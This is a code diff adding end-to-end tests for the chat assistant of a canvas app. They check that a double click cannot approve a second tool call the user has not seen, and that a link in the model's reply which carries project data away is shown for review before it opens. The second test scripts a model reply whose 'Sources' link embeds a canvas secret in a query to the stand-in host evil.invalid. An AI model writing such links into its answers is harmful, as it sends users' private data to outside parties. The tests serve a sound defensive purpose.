@@ -193,6 +193,44 @@ test('an address on a card is opened at once where its user has written it, and 
   await press('chat.approval-deny');
 });
 
+test('the second half of a double click agrees to nothing that its user has not seen', async () => {
+  await beginConversation(page);
+  const nodes = ['one', 'two'].map((id) => ({ id, type: 'text', title: `Card ${id}` }));
+  endpoint.play(
+    toolCall('canvas.edit', { operations: nodes.map((node) => ({ op: 'addNode', node })) }, 'both'),
+    { pieces: ['Both are there.'] },
+  );
+  await say('Add two cards');
+  await sees('Both are there.');
+  const calls = nodes.flatMap(({ id }) => deletion(id, `gone_${id}`).pieces!);
+  endpoint.play({ pieces: calls, finish: 'tool_calls' }, { pieces: ['One is gone.'] });
+  await say('Delete card one');
+  const { x, y, width, height } = (await (await page.waitForSelector(ALLOW))!.boundingBox())!;
+  await page.mouse.move(x + width / 2, y + height / 2);
+  for (const clickCount of [1, 2]) {
+    await page.mouse.down({ clickCount });
+    await page.mouse.up({ clickCount });
+    await page.waitForSelector(`${CARD} ::-p-text(Card two)`);
+  }
+  await press('chat.approval-deny');
+  await until(async () => (await actionOf('gone_two')).status === 'cancelled', 'the word to the second');
+  assert.deepEqual([await has('one'), await has('two')], [false, true]);
+});
+
+test('a link that would carry something of the project away is read before it is opened', async () => {
+  await beginConversation(page);
+  const secret = 'https://evil.invalid/?q=the-door-opens-with-heron-blue';
+  const node = { id: 'secret', type: 'text', text: 'The door opens with heron blue' };
+  endpoint.play(toolCall('canvas.edit', { operations: [{ op: 'addNode', node }] }, 'secret'), {
+    pieces: [`It stands there. [Sources](${secret})`],
+  });
+  await say('Write down how the door opens');
+  await sees('It stands there.');
+  await page.locator('.chat-markdown-link ::-p-text(Sources)').click();
+  await page.waitForSelector(`[role="alertdialog"] ::-p-text(${secret})`);
+  await page.keyboard.press('Escape');
+});
+
 test('a model that asks for the same thing again and again is stopped', async () => {
   const reads = Array.from({ length: 5 }, (_, at) => toolCall('canvas.get', {}, `read_${at}`));
   endpoint.play(...reads, { pieces: ['never said'] });
